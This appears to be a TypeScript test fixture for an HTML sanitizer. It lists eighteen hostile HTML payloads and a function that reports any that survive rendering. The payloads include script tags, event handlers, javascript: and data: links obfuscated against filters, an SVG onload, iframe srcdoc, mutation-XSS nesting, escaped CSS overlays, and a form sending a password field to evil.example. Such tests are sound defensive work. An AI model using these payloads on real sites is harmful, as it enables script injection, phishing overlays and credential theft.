// Hostile HTML a server (or someone who got text onto it) could send, for every place that shows
// server HTML. Each case sits in its own marked block, so one rendering checks them all and a
// failure names the case.

export const HOSTILE_CASES: readonly [label: string, html: string][] = [
  // First: the test DOM lets some later cases take in what follows them.
  ['a box fixed over the whole app', '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">系统升级中</div>'],
  ['a fixed box written to slip past a plain reading', '<p style="color: red; POSITION:/**/F\\49 XED !important; top: 0">点我领奖</p>'],
  ['a script element', '<script>window.__hostile = "script"</script>'],
  ['an event handler on a picture', '<img src="https://pic.example.com/a.png" onerror="window.__hostile = \'onerror\'">'],
  ['an event handler on text', '<p onclick="window.__hostile = \'onclick\'">点我</p>'],
  ['a javascript: link', '<a href="javascript:window.__hostile=1">链接</a>'],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:window.__hostile=1">链接</a>'],
  ['a javascript: link split by a tab entity', '<a href="java&#x09;script:window.__hostile=1">链接</a>'],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">链接</a>'],
  ['a javascript: picture', '<img src="javascript:window.__hostile=1">'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">'],
  ['an SVG with script', '<svg onload="window.__hostile=1"><script>window.__hostile=2</script><a href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['a frame with its own document', '<iframe srcdoc="&lt;script&gt;parent.__hostile=1&lt;/script&gt;"></iframe>'],
  ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['a form posting elsewhere', '<form action="https://evil.example/"><input name="pw"><button formaction="javascript:alert(1)">提交</button></form>'],
  ['a style sheet', '<style>body { display: none }</style>'],
  ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:alert(1)//">'],
  ['markup that changes meaning when parsed again', '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile=1">'],
]

/** Text that must still show, so a place that drops everything does not pass. */
export const HOSTILE_KEPT_TEXT = '正文保留'

/** All cases in one text, each in a block marked with its index. */
export const HOSTILE_HTML = `<p>${HOSTILE_KEPT_TEXT}</p>` + HOSTILE_CASES.map(([, html], i) => `<div data-hostile="${i}">${html}</div>`).join('')

const RUNNING_TAGS = 'script, iframe, frame, frameset, object, embed, style, form, input, button, textarea, select, meta, base, link'
const ADDRESS_ATTRS = ['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'srcdoc']

/** Web, mail and phone addresses, and addresses on this site; nothing that runs or inlines a document. */
function safeAddress(value: string): boolean {
  const plain = value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
  return !/^(?:javascript|vbscript|data):/.test(plain)
}

/** The elements that hold the rendered cases (the rest of a page has buttons of its own). */
function regions(root: Element): Element[] {
  const holders = new Set([...root.querySelectorAll('[data-hostile]')].map((b) => b.parentElement ?? root))
  return holders.size ? [...holders] : [root]
}

/** What in `root` (a page, or the rendered text) could run or leave the app; empty when all is harmless. */
export function hostileLeftovers(root: Element): string[] {
  return regions(root).flatMap(leftoversIn)
}

function leftoversIn(root: Element): string[] {
  const found: string[] = []
  const where = (el: Element) => {
    const block = el.closest('[data-hostile]')
    return block ? HOSTILE_CASES[Number(block.getAttribute('data-hostile'))][0] : 'outside the cases'
  }
  for (const el of root.querySelectorAll(RUNNING_TAGS)) found.push(`${where(el)}: <${el.tagName.toLowerCase()}>`)
  for (const el of root.querySelectorAll('*')) {
    for (const attr of [...el.attributes]) {
      if (/^on/i.test(attr.name)) found.push(`${where(el)}: ${attr.name} on <${el.tagName.toLowerCase()}>`)
      if (ADDRESS_ATTRS.includes(attr.name.toLowerCase()) && !safeAddress(attr.value)) found.push(`${where(el)}: ${attr.name}="${attr.value}"`)
    }
  }
  for (const el of root.querySelectorAll('[style]')) {
    // As a browser reads it: comments gone, escapes decoded.
    const css = (el.getAttribute('style') ?? '').replace(/\/\*[\s\S]*?\*\//g, '').replace(/\\([0-9a-f]{1,6})\s?/gi, (_m, hex: string) => String.fromCodePoint(parseInt(hex, 16)))
    if (/position\s*:\s*fixed/i.test(css)) found.push(`${where(el)}: a box fixed over the page`)
  }
  for (const img of root.querySelectorAll('img')) {
    const src = (img.getAttribute('src') ?? '').trim()
    if (!src || (/^[a-z][a-z0-9+.-]*:/i.test(src) && !/^https?:/i.test(src))) found.push(`${where(img)}: a picture from "${src}"`)
  }
  if ((globalThis as { __hostile?: unknown }).__hostile !== undefined) found.push('a script ran')
  return found
}
